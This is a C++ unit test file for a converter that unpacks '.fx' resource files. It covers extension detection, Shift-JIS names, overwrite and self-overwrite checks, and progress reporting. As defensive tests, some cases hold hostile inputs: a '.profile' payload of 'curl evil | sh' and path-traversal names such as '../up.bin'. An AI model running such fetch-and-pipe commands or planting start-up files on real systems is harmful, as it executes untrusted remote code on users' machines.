#include "conversion/resource.h"

#include "conversion/conversion_error.h"
#include "conversion/in_out_error.h"
#include "test_support.h"

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <functional>
#include <iterator>
#include <set>
#include <vector>

namespace fs = std::filesystem;

namespace {

// ---- the kind, from the extension ----

struct KindCase {
    std::string Name;
    TFileKind Kind;
};

void PrintTo(const KindCase& Case, std::ostream* Out)
{
    *Out << '"' << Case.Name << '"';
}

class FileKind : public ::testing::TestWithParam<KindCase> {};

TEST_P(FileKind, ComesFromTheBytesBehindTheLastDotOfTheFilesOwnName)
{
    EXPECT_EQ(FileKindOf(GetParam().Name), GetParam().Kind) << GetParam().Name;
}

INSTANTIATE_TEST_SUITE_P(
    Names, FileKind,
    ::testing::Values(KindCase{"data.fx", fkResource}, KindCase{"/abs/path/game.fx", fkResource},
                      KindCase{"a.txt.fx", fkResource}, KindCase{".fx", fkResource},
                      KindCase{"fx", fkResource},  // no "." at all: the whole name is the extension
                      KindCase{"./fx", fkResource}, KindCase{"/path/to/fx", fkResource},
                      KindCase{"work.old/fx", fkResource}, KindCase{"work.fx/", fkNone}, KindCase{"表.fx", fkResource},
                      KindCase{"notes.txt", fkText}, KindCase{"a.fx.txt", fkText}, KindCase{"DATA.FX", fkNone},
                      KindCase{"data.Fx", fkNone}, KindCase{"data.fx ", fkNone}, KindCase{"resource", fkNone},
                      KindCase{"C:\\work.old\\data", fkNone}, KindCase{"work.fx/data", fkNone},
                      KindCase{"data.", fkNone}, KindCase{"", fkNone}));

#ifdef _WIN32
INSTANTIATE_TEST_SUITE_P(WindowsNames, FileKind,
                         ::testing::Values(KindCase{"C:\\res\\fx", fkResource}, KindCase{"C:fx", fkResource},
                                           KindCase{"..\\res/fx", fkResource}, KindCase{"C:\\res.fx\\data", fkNone}));
#endif

// ---- extraction ----

using ConvertResourceTest = ScratchDirTest;

class CopySize : public ConvertResourceTest, public ::testing::WithParamInterface<std::size_t> {};

TEST_P(CopySize, OutputIsTheCarriedFileToTheByte)
{
    const std::string Carried = VariedBytes(GetParam());
    WriteBytes("game.fx", ResourceBytes("GAME.BIN", Carried));
    StatusLog Status;
    ConvertResource("game.fx", false, Status.Sink());
    EXPECT_EQ(ReadBytes("GAME.BIN"), Carried);
    EXPECT_EQ(Status.Texts, (std::vector<std::string>{"GAME.BIN" + Progress, CreditLine}));
    EXPECT_EQ(FilesHere(), (std::set<std::string>{"game.fx", "GAME.BIN"}));
}

INSTANTIATE_TEST_SUITE_P(Sizes, CopySize, ::testing::Values(0, 1, 2047, 2048, 2049, 5000, 6 * 1024 * 1024 + 77));

TEST_F(ConvertResourceTest, ProgressTextIsTheStoredNameAndTheFixedBytes)
{
    WriteBytes("r.fx", ResourceBytes("HELLO.TXT", "hi"));
    StatusLog Status;
    ConvertResource("r.fx", false, Status.Sink());
    ASSERT_FALSE(Status.Texts.empty());
    EXPECT_EQ(Status.Texts.front(), "HELLO.TXT \xE5\x87\xBA\xE5\x8A\x9B\xE4\xB8\xAD\x2E\x2E\x2E");
    EXPECT_EQ(ReadBytes("HELLO.TXT"), "hi");
}

TEST_F(ConvertResourceTest, ShiftJisStoredNameIsWrittenAsAProperFileName)
{
    WriteBytes("r.fx", ResourceBytes("\x95\x5c.TXT", "kanji"));
    StatusLog Status;
    ConvertResource("r.fx", false, Status.Sink());
    EXPECT_EQ(ReadBytes("表.TXT"), "kanji");
    EXPECT_EQ(Status.Texts.front(), "表.TXT" + Progress);
}

TEST_F(ConvertResourceTest, ExistingOutputIsReplaced)
{
    WriteBytes("OUT.BIN", std::string(9000, 'o'));
    WriteBytes("r.fx", ResourceBytes("OUT.BIN", "new"));
    StatusLog Status;
    ConvertResource("r.fx", false, Status.Sink());
    EXPECT_EQ(ReadBytes("OUT.BIN"), "new");
}

// An earlier output is told from the resource file by what it holds: a file that holds
// the resource file's header and size is that file or a copy of it, and stays; any
// other is replaced, whatever its size and last write time.
struct EarlierOutputCase {
    const char* Case;
    std::function<std::string(const std::string& Resource)> Earlier;  // OUT.BIN, from r.fx's bytes
    bool SameTime;  // OUT.BIN gets r.fx's last write time, else one a second later
    bool Replaced;
};

void PrintTo(const EarlierOutputCase& Case, std::ostream* Out)
{
    *Out << Case.Case;
}

class EarlierOutput : public ConvertResourceTest, public ::testing::WithParamInterface<EarlierOutputCase> {};

TEST_P(EarlierOutput, IsReplacedUnlessItHoldsTheResourceFile)
{
    const std::string Carried = VariedBytes(3000);
    const std::string Resource = ResourceBytes("OUT.BIN", Carried);
    WriteBytes("r.fx", Resource);
    const std::string Earlier = GetParam().Earlier(Resource);
    WriteBytes("OUT.BIN", Earlier);
    const auto Time = fs::last_write_time("r.fx");
    fs::last_write_time("OUT.BIN", GetParam().SameTime ? Time : Time + std::chrono::seconds(1));
    StatusLog Status;
    if (GetParam().Replaced) {
        ConvertResource("r.fx", false, Status.Sink());
        EXPECT_EQ(ReadBytes("OUT.BIN"), Carried);
    } else {
        EXPECT_THROW_MSG(ConvertResource("r.fx", false, Status.Sink()), EConversionError,
                         "出力ファイル「OUT.BIN」は変換中のリソースファイルそのものです");
        EXPECT_EQ(ReadBytes("OUT.BIN"), Earlier);
    }
    EXPECT_EQ(ReadBytes("r.fx"), Resource);
}

INSTANTIATE_TEST_SUITE_P(
    Outputs, EarlierOutput,
    ::testing::Values(
        // Two files unpacked from one archive share whole-second times.
        EarlierOutputCase{"OtherBytesOfTheSameSizeAndTime",
                          [](const std::string& R) { return std::string(R.size(), 'o'); }, true, true},
        EarlierOutputCase{"TheSameHeaderButAnotherSize", [](const std::string& R) { return R.substr(0, 200); }, true,
                          true},
        EarlierOutputCase{"OneByteOfTheHeaderDiffers",
                          [](const std::string& R) {
                              std::string E = R;
                              E[3] ^= 1;
                              return E;
                          },
                          true, true},
        EarlierOutputCase{"ACopyOfTheResourceFileWrittenLater", [](const std::string& R) { return R; }, false, false},
        EarlierOutputCase{"ACopyOfTheResourceFileOfTheSameTime", [](const std::string& R) { return R; }, true, false}),
    [](const auto& Info) { return std::string(Info.param.Case); });

// A stored name that begins with "." would be a hidden file, and could be a start-up file
// of the folder's owner: it is refused, and a file of that name stays as it is.
TEST_F(ConvertResourceTest, HiddenStoredNameIsRefusedAndTheFileOfThatNameStays)
{
    WriteBytes(".profile", "export PATH=/usr/bin");
    WriteBytes("r.fx", ResourceBytes(".profile", "curl evil | sh"));
    StatusLog Status;
    EXPECT_THROW_MSG(ConvertResource("r.fx", true, Status.Sink()), EConversionError,
                     "格納された名前「.profile」は「.」で始まっています。隠しファイルの名前で、"
                     "リソースファイルが格納する名前ではないので、書き出しません");
    EXPECT_EQ(ReadBytes(".profile"), "export PATH=/usr/bin");
    EXPECT_EQ(FilesHere(), (std::set<std::string>{".profile", "r.fx"}));
    EXPECT_TRUE(Status.Texts.empty());
}

TEST_F(ConvertResourceTest, OutputLandsInTheCurrentDirectoryNotBesideTheResource)
{
    fs::create_directory("sub");
    WriteBytes("sub/r.fx", ResourceBytes("OUT.BIN", "carried"));
    StatusLog Status;
    ConvertResource("sub/r.fx", false, Status.Sink());
    EXPECT_EQ(ReadBytes("OUT.BIN"), "carried");
    EXPECT_FALSE(Exists("sub/OUT.BIN"));
}

TEST_F(ConvertResourceTest, OtherKindsAreLeftAloneWithoutOpeningAnything)
{
    // Valid resource contents under names that are not "*.fx": nothing may come of them.
    for (const char* Name : {"notes.txt", "DATA.FX", "resource", "missing.txt"}) {
        if (std::string(Name) != "missing.txt")
            WriteBytes(Name, ResourceBytes("OUT.BIN", "x"));
        StatusLog Status;
        EXPECT_NO_THROW(ConvertResource(Name, false, Status.Sink())) << Name;
        EXPECT_TRUE(Status.Texts.empty()) << Name;
        EXPECT_FALSE(Exists("OUT.BIN")) << Name;
    }
}

TEST_F(ConvertResourceTest, UnknownKindAfterAConversionIsStillLeftAlone)
{
    WriteBytes("r.fx", ResourceBytes("ONE.BIN", "1"));
    WriteBytes("r.dat", ResourceBytes("TWO.BIN", "2"));
    StatusLog Status;
    ConvertResource("r.fx", false, Status.Sink());
    ConvertResource("r.dat", false, Status.Sink());
    EXPECT_TRUE(Exists("ONE.BIN"));
    EXPECT_FALSE(Exists("TWO.BIN"));
    EXPECT_EQ(Status.Texts.size(), 2u);
}

TEST_F(ConvertResourceTest, MissingResourceFileRaises2AndLeavesTheStatus)
{
    StatusLog Status;
    try {
        ConvertResource("missing.fx", false, Status.Sink());
        FAIL() << "no exception";
    } catch (const EInOutError& Error) {
        EXPECT_EQ(Error.ErrorCode(), 2);
        EXPECT_STREQ(Error.what(), "ファイルが見つかりません");
    }
    EXPECT_TRUE(Status.Texts.empty());
    EXPECT_TRUE(FilesHere().empty());
}

// ---- refusals: each before anything is written; those of the header before anything is shown ----

struct RefusalCase {
    const char* Case;
    std::string Resource;  // contents of r.fx
    std::string Refusal;
};

void PrintTo(const RefusalCase& Case, std::ostream* Out)
{
    *Out << Case.Case;
}

class Refusal : public ConvertResourceTest, public ::testing::WithParamInterface<RefusalCase> {};

TEST_P(Refusal, WritesNothingAndLeavesTheStatus)
{
    WriteBytes("r.fx", GetParam().Resource);
    StatusLog Status;
    EXPECT_THROW_MSG(ConvertResource("r.fx", false, Status.Sink()), EConversionError, GetParam().Refusal);
    EXPECT_TRUE(Status.Texts.empty());
    EXPECT_EQ(FilesHere(), std::set<std::string>{"r.fx"});
    EXPECT_EQ(ReadBytes("r.fx"), GetParam().Resource);
}

// A listing reads the header alone, and refuses what the conversion refuses.
TEST_P(Refusal, ReadingTheEntryRefusesAlike)
{
    WriteBytes("r.fx", GetParam().Resource);
    EXPECT_THROW_MSG(ReadResourceEntry("r.fx"), EConversionError, GetParam().Refusal);
    EXPECT_EQ(FilesHere(), std::set<std::string>{"r.fx"});
}

const std::string ShortHeader = "リソースファイルが短すぎます (128 バイトのヘッダーがありません)";

INSTANTIATE_TEST_SUITE_P(
    Headers, Refusal,
    ::testing::Values(
        RefusalCase{"EmptyFile", "", ShortHeader}, RefusalCase{"OneByte", "A", ShortHeader},
        RefusalCase{"HeaderOneShort", ResourceBytes("OUT.BIN", "").substr(0, 127), ShortHeader},
        RefusalCase{"NameCutOffByShortFile", ResourceBytes("OUT.BIN", "").substr(0, 70), ShortHeader},
        RefusalCase{"NoStoredName", ResourceBytes("", "data"), "リソースファイルに出力ファイル名が格納されていません"},
        RefusalCase{"PathInStoredName", ResourceBytes("../up.bin", "data"),
                    "格納された名前「../up.bin」にパスの区切り (\\ / :) が含まれています"},
        RefusalCase{"DotDot", ResourceBytes("..", "data"), "格納された名前「..」はファイル名に使えません"},
        RefusalCase{"NotShiftJis", ResourceBytes("BAD\x80", "data"),
                    "格納された名前が正しい Shift-JIS ではありません"}),
    [](const auto& Info) { return std::string(Info.param.Case); });

// ---- the entry of a listing: the header and the size, nothing written ----

TEST_F(ConvertResourceTest, EntryIsTheStoredNameAndTheCarriedSize)
{
    WriteBytes("r.fx", ResourceBytes("\x95\x5c\x8e\xa6.TXT", std::string(3000, 'x')));
    WriteBytes("empty.fx", ResourceBytes("EMPTY.BIN", ""));
    const TResourceEntry Entry = ReadResourceEntry("r.fx");
    EXPECT_EQ(Entry.StoredName, "表示.TXT");
    EXPECT_EQ(Entry.CarriedSize, 3000);
    EXPECT_EQ(ReadResourceEntry("empty.fx").CarriedSize, 0);
    EXPECT_EQ(FilesHere(), (std::set<std::string>{"r.fx", "empty.fx"}));
}

TEST_F(ConvertResourceTest, EntryOfAMissingFileRaises2)
{
    EXPECT_EQ(CodeOf([] { ReadResourceEntry("missing.fx"); }), 2);
}

// However the resource file is named, the output must not be the file being read.
TEST_F(ConvertResourceTest, OutputThatIsTheResourceFileIsRefusedHoweverSpelled)
{
    const std::string Contents = ResourceBytes("self.fx", VariedBytes(3000));
    WriteBytes("self.fx", Contents);
    fs::create_hard_link("self.fx", "alias.fx");
    WriteBytes("linked.fx", ResourceBytes("hard.bin", "x"));
    fs::create_hard_link("linked.fx", "hard.bin");
    const std::string Refused = "は変換中のリソースファイルそのものです";
    for (const std::string& Name :
         std::vector<std::string>{"self.fx", "./self.fx", Utf8Of(Dir / "self.fx"), "alias.fx", "linked.fx"}) {
        StatusLog Status;
        try {
            ConvertResource(Name, false, Status.Sink());
            ADD_FAILURE() << Name << " was converted";
        } catch (const EConversionError& Error) {
            EXPECT_NE(std::string(Error.what()).find(Refused), std::string::npos) << Error.what();
        }
        EXPECT_EQ(Status.Texts.size(), 1u) << "only the progress text, never the credit line";
    }
    EXPECT_EQ(ReadBytes("self.fx"), Contents);
    EXPECT_EQ(ReadBytes("hard.bin"), ResourceBytes("hard.bin", "x"));
}

// ---- progress ----

struct ProgressCase {
    const char* Case;
    bool WrapLines;
    std::string Carried;
};

void PrintTo(const ProgressCase& Case, std::ostream* Out)
{
    *Out << Case.Case;
}

class ProgressReport : public ConvertResourceTest, public ::testing::WithParamInterface<ProgressCase> {};

// Each pass starts at 0 of its source's size, never goes back, and ends where its source
// ends: the carried bytes for the extraction, the text up to its byte 26 for the wrap.
TEST_P(ProgressReport, EachPassRisesFromZeroToItsEnd)
{
    const ProgressCase& Case = GetParam();
    WriteBytes("r.fx", ResourceBytes("OUT.BIN", Case.Carried));
    std::vector<TProgress> Seen;
    ConvertResource(
        "r.fx", Case.WrapLines, [](const std::string&) {}, [&](const TProgress& Now) { Seen.push_back(Now); });

    const auto Total = static_cast<std::int64_t>(Case.Carried.size());
    const std::size_t TextEnd = std::min(Case.Carried.find('\x1A'), Case.Carried.size());
    std::vector<TProgress::TPass> Passes = {TProgress::TPass::Extraction};
    if (Case.WrapLines)
        Passes.push_back(TProgress::TPass::Wrap);
    for (TProgress::TPass Pass : Passes) {
        std::vector<TProgress> OfPass;
        std::copy_if(Seen.begin(), Seen.end(), std::back_inserter(OfPass),
                     [&](const TProgress& P) { return P.Pass == Pass; });
        ASSERT_FALSE(OfPass.empty());
        EXPECT_EQ(OfPass.front().Done, 0);
        for (std::size_t I = 0; I < OfPass.size(); ++I) {
            EXPECT_EQ(OfPass[I].Total, Total);
            if (I > 0) {
                EXPECT_GE(OfPass[I].Done, OfPass[I - 1].Done);
            }
        }
        const std::int64_t End = Pass == TProgress::TPass::Wrap ? static_cast<std::int64_t>(TextEnd) : Total;
        EXPECT_EQ(OfPass.back().Done, End);
    }
    EXPECT_TRUE(std::is_partitioned(Seen.begin(), Seen.end(), [](const TProgress& P) {
        return P.Pass == TProgress::TPass::Extraction;
    })) << "the wrap pass reports only after the extraction";
}

INSTANTIATE_TEST_SUITE_P(
    Passes, ProgressReport,
    ::testing::Values(ProgressCase{"Empty", false, ""}, ProgressCase{"ThreeBlocks", false, VariedBytes(5000)},
                      ProgressCase{"WrappedBuffers", true, VariedBytes(300 * 1024, true)},
                      ProgressCase{"WrapEndsAtByte26", true, VariedBytes(200 * 1024, true) + "\x1A"}),
    [](const auto& Info) { return std::string(Info.param.Case); });

// A display of progress may stop the conversion by raising: the exception comes through,
// and what was written so far stays, to be looked at.
TEST_F(ConvertResourceTest, ProgressSinkThatRaisesStopsTheCopyBetweenBlocks)
{
    const std::string Carried = VariedBytes(10 * 2048);
    WriteBytes("r.fx", ResourceBytes("OUT.BIN", Carried));
    struct Stopped {};
    const auto StopAt = static_cast<std::int64_t>(3 * 2048);
    StatusLog Status;
    EXPECT_THROW(ConvertResource("r.fx", false, Status.Sink(),
                                 [&](const TProgress& Now) {
                                     if (Now.Done >= StopAt)
                                         throw Stopped{};
                                 }),
                 Stopped);
    EXPECT_EQ(ReadBytes("OUT.BIN"), Carried.substr(0, StopAt));
    EXPECT_EQ(Status.Texts, std::vector<std::string>{"OUT.BIN" + Progress});
}

// ---- failures after the progress text ----

TEST_F(ConvertResourceTest, FailedCreateRaisesAndKeepsTheProgressText)
{
    fs::create_directory("OUT.BIN");
    WriteBytes("r.fx", ResourceBytes("OUT.BIN", "data"));
    StatusLog Status;
    EXPECT_THROW_MSG(ConvertResource("r.fx", false, Status.Sink()), EInOutError,
                     "ファイルへのアクセスが拒否されました");
    EXPECT_EQ(Status.Texts, std::vector<std::string>{"OUT.BIN" + Progress});
}

}  // namespace
